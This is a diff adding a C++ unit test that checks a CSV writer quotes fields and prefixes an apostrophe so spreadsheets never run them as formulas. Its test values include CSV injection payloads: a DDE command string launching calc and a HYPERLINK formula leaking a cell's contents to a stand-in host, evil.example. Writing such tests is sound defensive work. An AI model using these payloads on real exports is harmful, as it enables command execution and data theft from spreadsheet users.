@@ -1,0 +1,75 @@
+// CSV fields as a spreadsheet reads them: quoted where they must be, and never run as formulas.
+#include "designer/csv_field.h"
+
+#include <gtest/gtest.h>
+
+#include <algorithm>
+
+#include "designer/number_text.h"
+#include "tests/core/test_support.h"
+#include "tests/designer/designer_test_support.h"
+
+namespace velmarq::designer {
+namespace {
+
+struct Field {
+    const char* name;
+    std::string_view text;
+    std::string_view written;
+};
+
+void PrintTo(const Field& field, std::ostream* os) { *os << field.name; }
+
+class CsvFields : public ::testing::TestWithParam<Field> {};
+
+TEST_P(CsvFields, AreQuotedWhereNeededAndNeverAFormula) {
+    std::string out;
+    AppendCsvField(out, GetParam().text);
+    EXPECT_EQ(out, GetParam().written);
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    EachKind, CsvFields,
+    ::testing::Values(
+        Field{"Plain", "Denver", "Denver"}, Field{"Empty", "", ""},
+        Field{"Comma", "Boulder, CO", "\"Boulder, CO\""},
+        Field{"Quote", "The \"Point\"", "\"The \"\"Point\"\"\""},
+        Field{"LineBreak", "a\r\nb", "\"a\r\nb\""},
+        // a spreadsheet would run these
+        Field{"Equals", "=1+2", "'=1+2"}, Field{"Plus", "+cmd|'/C calc'!A0", "'+cmd|'/C calc'!A0"},
+        Field{"Minus", "-1+1", "'-1+1"}, Field{"At", "@SUM(A1:A9)", "'@SUM(A1:A9)"},
+        Field{"Tab", "\t=1", "'\t=1"}, Field{"CarriageReturn", "\r=1", "\"'\r=1\""},
+        Field{"FormulaThatNeedsQuotes", "=HYPERLINK(\"http://evil.example/?leak=\"&B3,\"Click\")",
+              "\"'=HYPERLINK(\"\"http://evil.example/?leak=\"\"&B3,\"\"Click\"\")\""},
+        // a number stays a number
+        Field{"NegativeNumber", "-300", "-300"}, Field{"NegativeWithExponent", "-1e-3", "-1e-3"},
+        Field{"FormulaInsideOnly", "Site =1", "Site =1"}),
+    [](const auto& param) { return std::string(param.param.name); });
+
+// Read back as a spreadsheet's importer reads RFC 4180, a hostile site name and a faulted row's
+// typed entry are texts beginning with the apostrophe, and a good row's figures stay numbers.
+TEST(CsvOutput, WritesNoFormulaOfASiteListOrATypedEntry) {
+    DesignRecord hostile = testing::Designed(Edition::E20, InitialEntryTexts());
+    hostile.line = 2;
+    hostile.site = R"(=HYPERLINK("http://evil.example/","Click"))";
+    DesignRecord typed = testing::Designed(Edition::E20, velmarq::testing::Entries("=1+2"));
+    typed.line = 3;
+    typed.site = "@SUM(A1)";
+    const RunLayout layout{
+        .edition = Edition::E20, .siteList = true, .single = false, .standard = {}};
+    const auto rows =
+        testing::CsvRows(testing::Written(OutputFormat::Csv, layout, {hostile, typed}));
+    ASSERT_EQ(rows.size(), 3U);
+    const auto column = [&](std::string_view name) {
+        const auto& header = rows[0];
+        return static_cast<std::size_t>(std::find(header.begin(), header.end(), name) -
+                                        header.begin());
+    };
+    EXPECT_EQ(rows[1][column("site")], "'=HYPERLINK(\"http://evil.example/\",\"Click\")");
+    EXPECT_EQ(rows[2][column("site")], "'@SUM(A1)");
+    EXPECT_EQ(rows[2][column("elevation_typed")], "'=1+2");
+    EXPECT_EQ(rows[1][column("R3Ohms")], Shortest(hostile.state.R3Ohms));
+}
+
+}  // namespace
+}  // namespace velmarq::designer
